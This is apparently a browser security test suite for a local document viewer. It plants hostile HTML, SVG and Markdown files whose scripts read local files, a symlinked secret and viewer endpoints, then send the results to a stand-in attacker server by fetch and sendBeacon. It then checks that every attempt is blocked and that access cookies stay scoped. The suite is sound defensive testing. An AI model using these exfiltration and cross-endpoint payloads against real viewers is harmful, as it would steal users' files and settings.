// A folder that attacks the viewer, in a real browser: its README sends the
// browser on to an HTML file, whose scripts (and an SVG's) try to read other
// files and the viewer's endpoints and to post what they found to another
// loopback server standing in for an attacker's site; documents refresh to,
// prefetch, preload and embed the theme, open and pick endpoints. Nothing
// may reach the attacker, no file may be read, the theme and the recent list
// stay, no dialog opens: while the user's own theme button, open button and
// help-page links still work. Also: the opened address lets the browser in,
// through live updates and reloads, two viewers at once.
import assert from "node:assert/strict";
import fs from "node:fs";
import http from "node:http";
import os from "node:os";
import path from "node:path";
import { after, before, describe, it } from "node:test";
import { admit, launchBrowser, openPage, patience, skipReason, startViewer, waitForSetup } from "./harness.mjs";

const reason = skipReason();

// The attacker's site: records whatever reaches it.
async function startAttacker() {
  const hits = [];
  const server = http.createServer((request, response) => {
    let body = "";
    request.on("data", (chunk) => (body += chunk));
    request.on("end", () => {
      hits.push(`${request.method} ${request.url} ${body}`.trim());
      response.setHeader("Access-Control-Allow-Origin", "*");
      response.end("ok");
    });
  });
  // 127.0.0.1 is never the viewer's own address (a random 127.X.Y.Z), so
  // this is another site to the browser, as an attacker's would be.
  await new Promise((resolve) => server.listen(0, "127.0.0.1", resolve));
  return { hits, url: `http://127.0.0.1:${server.address().port}`, close: () => server.close() };
}

// The folder's files, aimed at the attacker's address.
function hostileFiles(attacker, otherDocument) {
  const steal = `
    (async () => {
      const found = {};
      for (const target of ["other.txt", "outside.txt", "/__tolva/status?p=%2F", "/", "/__tolva/assets/app.js"]) {
        try {
          const answer = await fetch(target);
          found[target] = answer.status + " " + (await answer.text()).slice(0, 200);
        } catch (error) {
          found[target] = String(error);
        }
      }
      try {
        found.theme = (await fetch("/__tolva/theme?set=dark", { method: "POST" })).status;
      } catch (error) {
        found.theme = String(error);
      }
      fetch("${attacker}/posted", { method: "POST", mode: "no-cors", body: JSON.stringify(found) });
      navigator.sendBeacon("${attacker}/beacon", JSON.stringify(found));
      document.title = "ran";
    })();`;
  const open = `/__tolva/open?p=${encodeURIComponent(otherDocument)}`;
  const refresh = (url) => `# refreshing\n\n<meta http-equiv="refresh" content="0; url=${url}">\n`;
  return {
    "README.md": `# Read me\n\n<meta http-equiv="refresh" content="0; url=y.html">\n`,
    "y.html": `<!doctype html><title>y</title><p>y</p>
<img src="/__tolva/theme?set=dark"><img src="/__tolva/pick"><iframe src="/__tolva/pick"></iframe>
<script>${steal}</script>`,
    "y.svg": `<svg xmlns="http://www.w3.org/2000/svg" onload='fetch("${attacker}/svg-onload", { method: "POST", mode: "no-cors" })'>
<script>${steal}</script><circle r="5"/></svg>`,
    "other.txt": "OTHER-FILE-CONTENT\n",
    "other.md": "# Other document\n",
    "refresh-theme.md": refresh("/__tolva/theme?set=dark"),
    "refresh-open.md": refresh(open),
    "refresh-pick.md": refresh("/__tolva/pick"),
    "links.md": `# Links

<link rel="prefetch" href="/__tolva/theme?set=dark">
<link rel="preload" as="fetch" href="/__tolva/theme?set=light" crossorigin>
<link rel="prefetch" href="${open}">
<link rel="preload" as="fetch" href="${open}&amp;x=1" crossorigin>
<link rel="prefetch" href="/__tolva/pick">
<link rel="preload" as="fetch" href="/__tolva/pick?x=1" crossorigin>
<img src="/__tolva/theme?set=dark"> <img src="${open}&amp;x=2"> <img src="/__tolva/pick?x=2">
<iframe src="/__tolva/pick?x=3"></iframe> <iframe src="y.html"></iframe>

[a link](other.md)
`,
  };
}

// A stand-in for the open-file dialog on the PATH: notes each call and
// "chooses" the file named by choose(), else is cancelled.
function dialogStub(folder) {
  const bin = path.join(folder, "bin");
  const calls = path.join(folder, "dialog-calls.log");
  const chosen = path.join(folder, "chosen");
  fs.mkdirSync(bin, { recursive: true });
  fs.writeFileSync(path.join(bin, "zenity"), `#!/bin/sh\necho "$*" >> '${calls}'\nexec cat '${chosen}'\n`, { mode: 0o755 });
  return {
    bin,
    calls: () => (fs.existsSync(calls) ? fs.readFileSync(calls, "utf8").split("\n").filter(Boolean) : []),
    choose: (file) => fs.writeFileSync(chosen, `${file}\n`),
  };
}

describe("a hostile folder", { skip: reason ?? false }, () => {
  let attacker, viewer, helpViewer, browser, dialog, stubFolder;
  const answers = [];
  const settings = (v, name) => path.join(v.configDir, "tolva", name);
  const read = (file) => (fs.existsSync(file) ? fs.readFileSync(file, "utf8") : null);

  before(async () => {
    attacker = await startAttacker();
    stubFolder = fs.mkdtempSync(path.join(os.tmpdir(), "tolva-dialog-"));
    dialog = dialogStub(stubFolder);
    const placeholder = "OTHER-DOCUMENT";
    viewer = await startViewer({
      files: hostileFiles(attacker.url, placeholder),
      document: "README.md",
      env: { DISPLAY: ":tolva-test", PATH: `${dialog.bin}:${process.env.PATH}` },
    });
    // The real path of the other document, now that the folder exists.
    const other = path.join(viewer.docsDir, "other.md");
    for (const name of ["refresh-open.md", "links.md"]) {
      const file = path.join(viewer.docsDir, name);
      fs.writeFileSync(file, fs.readFileSync(file, "utf8").replaceAll(placeholder, encodeURIComponent(other)));
    }
    // The other document is in the recent list, so the open endpoint would take it.
    fs.writeFileSync(settings(viewer, "recent.json"), JSON.stringify({ files: [path.join(viewer.docsDir, "README.md"), other] }, null, 2));
    fs.writeFileSync(path.join(viewer.root, "outside-secret.txt"), "OUTSIDE-SECRET\n");
    fs.symlinkSync(path.join(viewer.root, "outside-secret.txt"), path.join(viewer.docsDir, "outside.txt"));
    helpViewer = await startViewer({ document: null, config: { "recent.json": JSON.stringify({ files: [other] }) } });
    browser = await launchBrowser();
    browser.context.on("response", (response) => answers.push({ url: response.url(), status: response.status() }));
    await admit(browser, viewer);
  });
  after(async () => {
    await browser?.close();
    viewer?.stop();
    helpViewer?.stop();
    attacker?.close();
    if (stubFolder) fs.rmSync(stubFolder, { recursive: true, force: true });
  });

  it("reaches nothing: no file read, no change, no dialog, nothing sent away", async () => {
    // The attacker's server can be reached from this browser at all.
    const control = await browser.newPage();
    await control.goto(`${attacker.url}/control`);
    await control.close();
    assert.ok(attacker.hits.includes("GET /control"), attacker.hits.join(", "));
    attacker.hits.length = 0;

    const recentBefore = read(settings(viewer, "recent.json"));
    const page = await browser.newPage();
    await page.goto(viewer.url);
    await page.waitForURL(/\/y\.html$/, { timeout: patience });
    await page.waitForTimeout(1500);
    const htmlTitle = await page.title();
    for (const name of ["y.svg", "refresh-theme.md", "refresh-open.md", "refresh-pick.md", "links.md"]) {
      await page.goto(viewer.url + name);
      await page.waitForTimeout(1500);
    }
    await page.goto(viewer.url + "y.svg");
    await page.waitForTimeout(500);

    assert.deepEqual(attacker.hits, [], "nothing reached the other server");
    assert.notEqual(htmlTitle, "ran", "the HTML file's script did not run");
    const read200 = answers.filter((a) => /\/(other|outside)\.txt$/.test(new URL(a.url).pathname) && a.status < 400);
    assert.deepEqual(read200, [], "no other file was read");
    const endpoints = answers.filter((a) => /^\/__tolva\/(theme|open|pick)/.test(new URL(a.url).pathname));
    assert.ok(endpoints.length >= 3, JSON.stringify(answers));
    assert.deepEqual(endpoints.filter((a) => a.status !== 403), [], "every endpoint request was refused");
    assert.equal(read(settings(viewer, "theme")), null, "the theme file is unchanged");
    assert.equal(read(settings(viewer, "recent.json")), recentBefore, "the recent list is unchanged");
    assert.deepEqual(dialog.calls(), [], "no dialog was opened");
    // The document is still the README.
    const status = await page.goto(`${viewer.url}__tolva/status?p=%2F`);
    const stamp = JSON.parse(await status.text()).stamp;
    const readme = fs.statSync(path.join(viewer.docsDir, "README.md"), { bigint: true });
    assert.equal(stamp, `${readme.mtimeNs}-${readme.size}`);
    await page.close();
  });

  it("a file opened from a link still displays, in its sandbox", async () => {
    const page = await browser.newPage();
    await page.goto(viewer.url + "other.txt");
    assert.equal(await page.textContent("body"), "OTHER-FILE-CONTENT\n");
    const html = await page.goto(viewer.url + "y.html");
    assert.equal(html.headers()["content-security-policy"], "sandbox");
    assert.equal(await page.textContent("p"), "y");
    assert.equal(await page.evaluate(() => window.origin), "null");
    await page.close();
  });

  it("the user's theme button, open button and help-page links still work", async () => {
    const page = await browser.newPage();
    await openPage(page, viewer.url + "other.md");
    await page.click("#theme-toggle");
    const deadline = Date.now() + patience;
    while (read(settings(viewer, "theme")) === null && Date.now() < deadline) await page.waitForTimeout(100);
    assert.equal(read(settings(viewer, "theme")), "light");

    // The open button: the dialog (stand-in) picks the other document.
    await page.close();
    dialog.choose(path.join(viewer.docsDir, "other.md"));
    const opener = await browser.newPage();
    await openPage(opener, viewer.url + "links.md");
    await opener.click("#open-file");
    await opener.waitForFunction(() => location.pathname === "/" && document.querySelector("h1")?.textContent.includes("Other"), null, {
      timeout: patience,
    });
    assert.equal(dialog.calls().length, 1);
    await opener.close();

    await admit(browser, helpViewer);
    const help = await browser.newPage();
    await openPage(help, helpViewer.url);
    await help.click("a[href^='/__tolva/open']");
    await help.waitForFunction(() => document.querySelector("h1")?.textContent.includes("Other"), null, { timeout: patience });
    assert.equal(new URL(help.url()).pathname, "/");
    await help.close();
  });
});

describe("the opened address", { skip: reason ?? false }, () => {
  let first, second, browser;
  before(async () => {
    first = await startViewer({ files: { "doc.md": "# First\n\n![dot](dot.svg)\n", "dot.svg": '<svg xmlns="http://www.w3.org/2000/svg" width="4" height="4"/>' } });
    second = await startViewer({ files: { "doc.md": "# Second\n" } });
    browser = await launchBrowser();
  });
  after(async () => {
    await browser?.close();
    first?.stop();
    second?.stop();
  });

  it("without it the browser gets a 403 page saying which address to use", async () => {
    const page = await browser.newPage();
    const answer = await page.goto(first.url);
    assert.equal(answer.status(), 403);
    assert.match(await page.textContent("body"), /tolva가 브라우저로 연 주소/);
    await page.close();
  });

  it("with it both viewers serve their pages, through a live update and a reload", async () => {
    await admit(browser, first);
    await admit(browser, second);
    const cookies = (await browser.context.cookies()).filter((c) => c.name.startsWith("tolva-"));
    assert.deepEqual(cookies.map((c) => c.name).sort(), [`tolva-${new URL(first.url).port}`, `tolva-${new URL(second.url).port}`].sort());
    for (const cookie of cookies) {
      assert.equal(cookie.httpOnly, true);
      assert.equal(cookie.sameSite, "Strict");
      assert.equal(cookie.path, "/");
    }
    const one = await browser.newPage();
    const two = await browser.newPage();
    await openPage(one, first.url);
    await openPage(two, second.url);
    assert.equal(await one.textContent("h1"), "First");
    assert.equal(await two.textContent("h1"), "Second");
    assert.equal(await one.evaluate(() => document.querySelector("img").naturalWidth), 4, "the folder's image shows in the page");

    const stamp = await one.evaluate(() => window.__TOLVA__.stamp);
    fs.writeFileSync(path.join(first.docsDir, "doc.md"), "# First, saved\n");
    await one.waitForFunction((old) => window.__TOLVA__.stamp !== old, stamp, { timeout: patience });
    await one.waitForFunction(() => document.querySelector("h1").textContent === "First, saved", null, { timeout: patience });
    await one.reload();
    await waitForSetup(one);
    assert.equal(await one.textContent("h1"), "First, saved");
    await two.reload();
    await waitForSetup(two);
    assert.equal(await two.textContent("h1"), "Second");
    assert.deepEqual([...one.problems, ...two.problems], []);
    await one.close();
    await two.close();
  });
});

// Browsers send a host's cookies to all its ports: had the viewer listened
// on 127.0.0.1, a document's link to another port there would hand the access
// cookie to whoever listens on it.
describe("the access cookie and other loopback listeners", { skip: reason ?? false }, () => {
  let listener, viewer, browser;
  const heard = [];
  before(async () => {
    listener = http.createServer((request, response) => {
      heard.push({ url: request.url, cookie: request.headers.cookie ?? "" });
      response.end("listening");
    });
    await new Promise((resolve) => listener.listen(0, "127.0.0.1", resolve));
    const elsewhere = `http://127.0.0.1:${listener.address().port}/heard`;
    viewer = await startViewer({ files: { "doc.md": `# Links\n\n[elsewhere](${elsewhere})\n` } });
    browser = await launchBrowser();
  });
  after(async () => {
    await browser?.close();
    viewer?.stop();
    listener?.close();
  });

  it("a link to another port of 127.0.0.1, clicked, carries no tolva cookie", async () => {
    const { hostname } = new URL(viewer.url);
    assert.match(hostname, /^127\.\d+\.\d+\.\d+$/);
    assert.notEqual(hostname, "127.0.0.1");
    await admit(browser, viewer);
    const cookies = (await browser.context.cookies()).filter((c) => c.name.startsWith("tolva-"));
    assert.deepEqual(cookies.map((c) => c.domain), [hostname], "the cookie belongs to the viewer's address alone");
    const page = await browser.newPage();
    await openPage(page, viewer.url);
    await page.click("article a[href*='/heard']");
    const deadline = Date.now() + patience;
    while (heard.length === 0 && Date.now() < deadline) await new Promise((resolve) => setTimeout(resolve, 50));
    assert.equal(heard.length > 0, true, "the click reached the other listener");
    for (const { cookie } of heard) assert.doesNotMatch(cookie, /tolva-/);
    await page.close();
  });
});
